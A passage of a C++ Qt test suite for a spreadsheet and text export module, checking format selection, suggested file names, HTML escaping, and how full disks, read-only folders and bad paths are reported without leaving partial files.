            // the slot returns.
            if (mount("tmpfs", qPrintable(folder.path()), "tmpfs", MS_RDONLY, "size=64k") != 0)
                QSKIP("no right to mount a tmpfs");
            unmount.emplace([&folder] { umount2(qPrintable(folder.path()), MNT_DETACH); });
            path = folder.filePath(QStringLiteral("x.csv"));
        } else if (how == u"missing") {
            // The path goes through a subfolder that does not exist.
            path = folder.filePath(QStringLiteral("ya no/x.csv"));
        } else if (how == u"notdir") {
            // A plain file takes the folder's place in the path.
            QFile file(folder.filePath(QStringLiteral("archivo")));
            QVERIFY(file.open(QIODevice::WriteOnly));
            path = folder.filePath(QStringLiteral("archivo/x.csv"));
        } else {
            // A 300-character name exceeds the 255-byte name limit of the usual Linux file
            // systems.
            path = folder.filePath(QString(300, u'a') + QStringLiteral(".csv"));
        }
        const auto failure = table_file::write(resumen(filas(3)), {path, table_file::Format::Csv});
        QVERIFY(failure);
        QCOMPARE(table_file::userReason(*failure), reason);
        // userReason must map the failure text, but the failure itself keeps the system's words.
        QVERIFY2(*failure != reason, qPrintable(*failure)); // the system's words are still there
        QVERIFY(!QFileInfo::exists(path));
        // Restores write permission so that QTemporaryDir can remove the folder.
        QFile::setPermissions(folder.path(), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    }

    void targetFormat_data()
    {
        QTest::addColumn<QString>("chosen");
        QTest::addColumn<QString>("filter");
        QTest::addColumn<QString>("path");
        QTest::addColumn<table_file::Format>("format");
        // The filters' order is relied on: Excel, CSV, PDF, tab-separated, then web page.
        const QStringList filters = table_file::filters();
        QCOMPARE(filters.size(), 5);
        const QString xlsx = filters[0], csv = filters[1], pdf = filters[2], tsv = filters[3], html = filters[4];
        using F = table_file::Format;
        // A typed suffix decides the format in any letter case. Without a suffix, the filter's
        // suffix is appended. An unknown suffix is kept and the filter's is added after it, so
        // a.txt becomes a.txt.csv.
        QTest::newRow("typed .xlsx wins over the filter") << "/d/a.xlsx" << csv << "/d/a.xlsx" << F::Xlsx;
        QTest::newRow("typed .CSV wins over the filter") << "/d/a.CSV" << xlsx << "/d/a.CSV" << F::Csv;
        QTest::newRow("typed .html wins over the filter") << "/d/x.html" << xlsx << "/d/x.html" << F::Html;
        QTest::newRow("typed .htm") << "/d/x.HTM" << csv << "/d/x.HTM" << F::Html;
        QTest::newRow("typed .tsv wins over the filter") << "/d/x.tsv" << xlsx << "/d/x.tsv" << F::Tsv;
        QTest::newRow("typed .pdf") << "/d/x.pdf" << tsv << "/d/x.pdf" << F::Pdf;
        QTest::newRow("no suffix: the csv filter") << "/d/a" << csv << "/d/a.csv" << F::Csv;
        QTest::newRow("no suffix: the excel filter") << "/d/a" << xlsx << "/d/a.xlsx" << F::Xlsx;
        QTest::newRow("no suffix: the pdf filter") << "/d/a" << pdf << "/d/a.pdf" << F::Pdf;
        QTest::newRow("no suffix: the tab filter") << "/d/a" << tsv << "/d/a.tsv" << F::Tsv;
        QTest::newRow("no suffix: the web filter") << "/d/a" << html << "/d/a.html" << F::Html;
        QTest::newRow("another suffix is kept") << "/d/a.txt" << csv << "/d/a.txt.csv" << F::Csv;
    }
    void targetFormat()
    {
        QFETCH(QString, chosen);
        QFETCH(QString, filter);
        QFETCH(QString, path);
        QFETCH(table_file::Format, format);
        const table_file::Target target = table_file::resolve(chosen, filter);
        QCOMPARE(target.path, path);
        QCOMPARE(target.format, format);
    }

    // The text formats as files: the clipboard's forms, the web page whole.
    void textFiles()
    {
        // The TSV file must equal the clipboard's tab-separated text byte for byte. The HTML file
        // must be a whole page that carries the same escaped cells.
        const ExportTable table = resumen({fila("Pan <dulce>", 1234567.5, -2.5, 1234565, 45.678, 45)});
        const QString tsvPath = dir_.filePath(QStringLiteral("resumen.tsv"));
        QCOMPARE(table_file::write(table, {tsvPath, table_file::Format::Tsv}), std::nullopt);
        QFile tsv(tsvPath);
        QVERIFY(tsv.open(QIODevice::ReadOnly));
        QCOMPARE(QString::fromUtf8(tsv.readAll()), table_text::tabSeparated(table));

        const QString htmlPath = dir_.filePath(QStringLiteral("resumen.html"));
        QCOMPARE(table_file::write(table, {htmlPath, table_file::Format::Html}), std::nullopt);
        QFile html(htmlPath);
        QVERIFY(html.open(QIODevice::ReadOnly));
        const QString page = QString::fromUtf8(html.readAll());
        QVERIFY2(page.startsWith(QStringLiteral("<!DOCTYPE html>")), qPrintable(page));
        QVERIFY(page.contains(QStringLiteral("<meta charset=\"utf-8\"><title>Resumen</title>")));
        QVERIFY(page.contains(QStringLiteral("<td>Pan &lt;dulce&gt;</td>")));
        QVERIFY(page.trimmed().endsWith(QStringLiteral("</body></html>")));
    }

    void suggestedNames()
    {
        const QDate day(2026, 12, 15);
        // A name is the fixed prefix, then the subject with its spaces trimmed, then the day in
        // ISO form, then the extension.
        QCOMPARE(table_file::suggestedName(QStringLiteral("resumen"), day, QStringLiteral("xlsx")),
                 QStringLiteral("Talvoro resumen 2026-12-15.xlsx"));
        QCOMPARE(table_file::suggestedName(QStringLiteral(" Ventas "), day, QStringLiteral("png")),
                 QStringLiteral("Talvoro Ventas 2026-12-15.png"));
        // A subject that dates itself has no day of its own.
        QCOMPARE(table_file::suggestedName(asuntoResumen({QDate(2026, 12, 1), QDate(2026, 12, 17)},
                                                         comparison::Period{QDate(2026, 11, 1), QDate(2026, 11, 17)}),
                                           QDate(), QStringLiteral("csv")),
                 QStringLiteral("Talvoro resumen 2026-12-01 a 2026-12-17 frente a 2026-11-01 a 2026-11-17.csv"));
        // With a comparison, the subject names both periods, and an invalid QDate adds no day of
        // its own. Without a comparison, the subject is just resumen.
        QCOMPARE(asuntoResumen({QDate(2026, 12, 1), QDate(2026, 12, 17)}, std::nullopt), QStringLiteral("resumen"));
        // A slash would make a folder of the concept.
        QCOMPARE(table_file::suggestedName(QStringLiteral("Devol/Canc: A"), day, QStringLiteral("csv")),
                 QStringLiteral("Talvoro Devol-Canc- A 2026-12-15.csv"));
    }

    void failedWriteLeavesNothing_data()
    {
        QTest::addColumn<QString>("how");
        QTest::addColumn<bool>("xlsx");
        QTest::addColumn<int>("rows");
        // 20000 rows make the output larger than any write buffer, so the failure comes during the
        // write itself.
        QTest::newRow("folder not writable, csv") << "readonly" << false << 20000;
        QTest::newRow("folder not writable, xlsx") << "readonly" << true << 20000;
        QTest::newRow("file-size limit, csv") << "full" << false << 20000;
        QTest::newRow("file-size limit, xlsx") << "full" << true << 20000;
        // Smaller than a file's write buffer: only its last flush fails.
        QTest::newRow("file-size limit, small csv") << "full" << false << 60;
        QTest::newRow("a folder at the name, csv") << "folder" << false << 20000;
    }
    void failedWriteLeavesNothing()
    {
        QFETCH(QString, how);
        QFETCH(bool, xlsx);
        QFETCH(int, rows);
        QTemporaryDir folder;
        const ExportTable table = resumen(filas(rows));
        const auto format = xlsx ? table_file::Format::Xlsx : table_file::Format::Csv;

        std::optional<QString> failure;
        // Each branch checks its own leftovers; the checks after the branches hold for all of
        // them.
        if (how == QLatin1String("readonly")) {
            // Even root cannot add files to /proc.
            const QString path = QStringLiteral("/proc/talvoro-export.") + (xlsx ? "xlsx" : "csv");
            failure = table_file::write(table, {path, format});
            QVERIFY(!QFile::exists(path));
        } else if (how == QLatin1String("full")) {
            // A previous file of that name survives whole; nothing else is left beside it.
            const QString path = folder.filePath(QStringLiteral("lleno.csv"));
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("anterior");
            old.close();
            // A file-size limit stands for a full disk: writes past it fail.
            std::signal(SIGXFSZ, SIG_IGN);
            rlimit saved{};
            getrlimit(RLIMIT_FSIZE, &saved);
            rlimit limit = saved;
            // Only the soft limit drops, to 1024 bytes, so the saved limits can be put back.
            limit.rlim_cur = 1024;
            setrlimit(RLIMIT_FSIZE, &limit);
            failure = table_file::write(table, {path, format});
            // The limit is restored before any check, since the checks and the later slots write
            // files of their own.
            setrlimit(RLIMIT_FSIZE, &saved);
            // The Spanish reason is checked for CSV only.
            if (!xlsx && failure)
                QCOMPARE(table_file::userReason(*failure),
                         QStringLiteral("El archivo supera el tamaño que el sistema permite."));
            QVERIFY(old.open(QIODevice::ReadOnly));
            QCOMPARE(old.readAll(), QByteArray("anterior"));
            // Only the old file remains, so no temporary file was left beside it.
            QCOMPARE(entries(folder.path()), QStringList({QStringLiteral("lleno.csv")}));
        } else {
            const QString path = folder.filePath(QStringLiteral("carpeta"));
            QVERIFY(QDir(folder.path()).mkdir(QStringLiteral("carpeta")));
            failure = table_file::write(table, {path, format});
            // The folder at the target name is still a folder, and nothing was created next to it.
            QVERIFY(QFileInfo(path).isDir());
            QCOMPARE(entries(folder.path()), QStringList({QStringLiteral("carpeta")}));
        }
        // Every case must report a failure that says why.
        QVERIFY(failure);
        QVERIFY2(!failure->isEmpty(), "a failure says why");
    }

    // Replacing a file on a full disk fails, says so in Spanish, and leaves
    // the old file byte for byte, whatever the size of the new one.
    void fullDiskKeepsTheOldFile_data()
    {
        QTest::addColumn<bool>("xlsx");
        QTest::addColumn<int>("rows");
        QTest::newRow("small csv") << false << 20;
        QTest::newRow("large csv") << false << 5000;
        QTest::newRow("small xlsx") << true << 20;
        QTest::newRow("large xlsx") << true << 5000;
    }
    void fullDiskKeepsTheOldFile()
    {
        QFETCH(bool, xlsx);
        QFETCH(int, rows);
        if (!privateMounts_)
            QSKIP("no right to mount a small file system");
        // A fresh folder serves as the mount point of a 64 KiB tmpfs, which is unmounted lazily
        // when the slot returns.
        QTemporaryDir mountPoint;
        if (mount("tmpfs", qPrintable(mountPoint.path()), "tmpfs", 0, "size=64k") != 0)
            QSKIP("no right to mount a tmpfs");
        const auto unmount = qScopeGuard([&] { umount2(qPrintable(mountPoint.path()), MNT_DETACH); });

        const QString path = mountPoint.filePath(xlsx ? QStringLiteral("keep.xlsx") : QStringLiteral("keep.csv"));
        // The 17 bytes that the failed replacement must leave untouched.
        const QByteArray old("17 bytes to keep\n");
        QFile keep(path);
        QVERIFY(keep.open(QIODevice::WriteOnly) && keep.write(old) == old.size());
        keep.close();
        QFile filler(mountPoint.filePath(QStringLiteral("relleno")));
        // Unbuffered, each 512-byte write reaches the file system, so the loop ends as soon as the
        // tmpfs has no room and write returns 0 or -1.
        QVERIFY(filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
        while (filler.write(QByteArray(512, 'x')) > 0) {
        }
        filler.close();

        const auto failure = table_file::write(resumen(filas(rows)),
                                               {path, xlsx ? table_file::Format::Xlsx : table_file::Format::Csv});
        QVERIFY2(failure, "a write that did not fit was reported as done");
        QCOMPARE(table_file::userReason(*failure), QStringLiteral("No queda espacio en el disco."));
        QVERIFY(keep.open(QIODevice::ReadOnly));
        QCOMPARE(keep.readAll(), old);
        // Sorted by name: the kept file, then the filler, and no temporary file.
        QCOMPARE(entries(mountPoint.path()), QStringList({QFileInfo(path).fileName(), QStringLiteral("relleno")}));
    }

    // Whatever the temporary folder is called, the workbook module gets plain
    // ASCII paths, which any code page can carry, and the workbook is written.
    void workbookPathsAreAscii()
    {
        // Points TMPDIR at a folder with a non-ASCII name. On Unix, QDir::tempPath follows TMPDIR,
        // as the QCOMPARE confirms, and the guard restores the old value.
        QTemporaryDir parent;
        const QString temporary = parent.filePath(QStringLiteral("Zoë Łukasz 张伟"));
        QVERIFY(QDir().mkpath(temporary));
        const QByteArray savedTemporary = qgetenv("TMPDIR");
        qputenv("TMPDIR", QFile::encodeName(temporary));
        const auto restore = qScopeGuard([&] { qputenv("TMPDIR", savedTemporary); });
        QCOMPARE(QDir::tempPath(), temporary);

        // Loads the workbook module explicitly and resolves its entry point, which recordingWriter
        // will forward to.
        QLibrary module(QStringLiteral(XLSX_MODULE_PATH));
        moduleWriter = reinterpret_cast<xlsx_book::WriteFunction>(module.resolve(xlsx_book::kEntryPoint));
        QVERIFY2(moduleWriter, qPrintable(module.errorString()));
        pathsGiven.clear();
        QByteArray book;
        // build is handed recordingWriter instead of the module's writer. Two recorded paths mean
        // the writer ran once, and neither path may contain a byte above 0x7F.
        const auto failure = xlsx_book::build(resumen(filas(3)), &book, recordingWriter);
        QVERIFY2(!failure, qPrintable(failure.value_or(QString())));
        QVERIFY(book.startsWith("PK"));
        QCOMPARE(pathsGiven.size(), 2);
        for (const QByteArray& path : pathsGiven)
            QVERIFY2(isAscii(path), path.constData());
        // The scratch folder goes with the workbook.
        QVERIFY(!QFileInfo::exists(QString::fromLatin1(pathsGiven.at(1))));
        // The finished bytes are then saved under a non-ASCII name and must read back as the
        // Resumen sheet.
        const QString target = dir_.filePath(QStringLiteral("Zoë Łukasz 张伟.xlsx"));
        QVERIFY(!table_file::save(target, book));
        QCOMPARE(readBack(target)[QStringLiteral("name")].toString(), QStringLiteral("Resumen"));
    }

private:
    // The shared folder for the workbooks and text files; it is removed when the test object is
    // destroyed.
    QTemporaryDir dir_;
    // Set once in initTestCase and read by the slots that mount a tmpfs.
    bool privateMounts_ = false;
};

// Creates a non-GUI application and runs every slot.
QTEST_GUILESS_MAIN(TableExportTest)
#include "tst_table_export.moc"
